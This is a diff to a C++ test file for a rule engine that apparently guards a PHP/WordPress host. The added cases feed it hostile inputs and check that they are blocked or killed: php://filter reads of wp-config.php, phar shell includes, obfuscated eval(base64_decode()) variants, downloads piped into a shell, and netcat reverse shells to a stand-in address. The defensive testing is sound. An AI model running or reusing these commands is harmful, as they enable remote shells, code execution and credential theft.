@@ -126,6 +126,23 @@ TEST_F(OvraCheck, TheExampleRulesActAsTheHostActs) {
       {"a separator alone", {"system", "; ls"}, "1008", "log", false},
       {"eval written into a plugin's PHP file", {"file_put_contents", "/var/www/site/wp-content/plugins/hello/x.php", "--arg", "<?php eval(base64_decode('eA=='));"}, "2008", "block", false},
       {"plain PHP written into a plugin's PHP file", {"file_put_contents", "/var/www/site/wp-content/plugins/hello/x.php", "--arg", "<?php echo 1;"}, "2006", "log", false},
+      // PHP takes wrapper and function names in any case, a function name
+      // with a leading backslash and a comment between a call's tokens; a
+      // shell is named by its path as often as by its name, and netcat takes
+      // its options after the address too.
+      {"PHP://FILTER in capitals", {"file_get_contents", "PHP://FILTER/read=convert.base64-encode/resource=wp-config.php"}, "3007", "block", false},
+      {"a phar archive included as Phar://", {"include", "Phar://uploads/x.jpg/shell.php"}, "3002", "block", false},
+      {"EVAL(BASE64_DECODE( in capitals", {"eval", "EVAL(BASE64_DECODE('ZWNobyAx'));"}, "1004", "block", false},
+      {"eval(\\base64_decode( fully qualified", {"eval", "eval(\\base64_decode('ZWNobyAx'));"}, "1004", "block", false},
+      {"eval(/**/base64_decode( with a comment", {"eval", "eval(/**/ base64_decode('ZWNobyAx'));"}, "1004", "block", false},
+      {"a decoder named in a string, not called", {"eval", "echo 'eval is not base64_decode';"}, "0", "(none)", false},
+      {"a download piped into /bin/sh", {"system", "curl -s http://203.0.113.7/x | /bin/sh"}, "1002", "block", false},
+      {"a download piped into /usr/bin/bash", {"system", "wget -qO- http://203.0.113.7/x | /usr/bin/bash"}, "1002", "block", false},
+      {"a download saved, not run", {"system", "curl -s -o /tmp/x.json https://api.wordpress.org/x"}, "0", "(none)", false},
+      {"netcat's -e after the address", {"system", "nc 203.0.113.7 4444 -e /bin/sh"}, "1003", "kill", false},
+      {"ncat --exec", {"system", "ncat --exec /bin/sh 203.0.113.7 4444"}, "1003", "kill", false},
+      {"nc.traditional -c", {"system", "nc.traditional -c sh 203.0.113.7 4444"}, "1003", "kill", false},
+      {"netcat probing a port", {"system", "nc -z -w 2 127.0.0.1 3306"}, "0", "(none)", false},
   };
   for (const Case& c : cases) {
     SCOPED_TRACE(c.label);
